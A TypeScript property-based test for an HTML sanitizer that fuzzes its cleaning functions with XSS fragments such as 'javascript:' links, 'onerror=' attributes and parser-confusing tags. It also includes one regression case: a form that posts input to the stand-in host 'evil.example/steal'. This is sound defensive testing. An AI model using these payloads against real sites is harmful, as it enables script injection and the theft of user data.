// @vitest-environment jsdom
import fc from 'fast-check';
import { describe, expect, it } from 'vitest';
import { cleanBackendMarkup, cleanBackendSection, type CleanMarkup } from '@/detail/safety/backendHtml';
import { hostileMarkup } from '../../../../devstack/data/hostileMarkup';
import { faultsOf } from './markupCheck';

/** Pieces that markup is made of, mixed with the hostile table and with arbitrary text. */
const markupPiece = fc.oneof(
  fc.constantFrom(...hostileMarkup.map(({ markup }) => markup)),
  fc.constantFrom('<a href="', '">', '</a>', '<p>', '</p>', '<svg>', '<math>', '<mtext>', '<table>', '<style>', '<noscript>', '<template>', '<!--', '-->', '"', "'", '<', '>', '=', 'javascript:', ' onerror=', '&#x6A;', '\u0000', '\t', 'https://example.org/'),
  fc.string(),
);
/**
 * Pieces are joined without a separator, so neighbours can complete each other: '<a href="',
 * 'javascript:' and '">' in a row make one whole link, while a stray '<style>' or '<!--' changes
 * how the parser reads the pieces after it.
 */
const markup = fc.array(markupPiece, { maxLength: 12 }).map((pieces) => pieces.join(''));

function shown(clean: CleanMarkup): string {
  const host = document.createElement('div');
  host.append(document.importNode(clean.content, true));
  return host.innerHTML;
}

describe('sanitizing arbitrary input', () => {
  it('never throws and never lets anything but text, structure and web links through', () => {
    fc.assert(
      fc.property(markup, (text) => {
        expect(faultsOf(shown(cleanBackendMarkup(text)))).toEqual([]);
        expect(faultsOf(shown(cleanBackendSection(`<section class="main">${text}</section>`, 'section.main')))).toEqual([]);
      }),
      // A web link whose path holds "javascript:" and a cut-off form, once found by a run.
      { numRuns: 300, examples: [['<a href="https://example.org/javascript:<form action="https://evil.example/steal" method="post"><input name="q"><button>Senden</button></form>']] },
    );
  });

  it('answers nodes for any JSON value', () => {
    fc.assert(
      fc.property(fc.jsonValue(), (value) => {
        expect(cleanBackendMarkup(value).content).toBeInstanceOf(DocumentFragment);
        expect(cleanBackendSection(value, 'section.main').content).toBeInstanceOf(DocumentFragment);
      }),
    );
  });
});
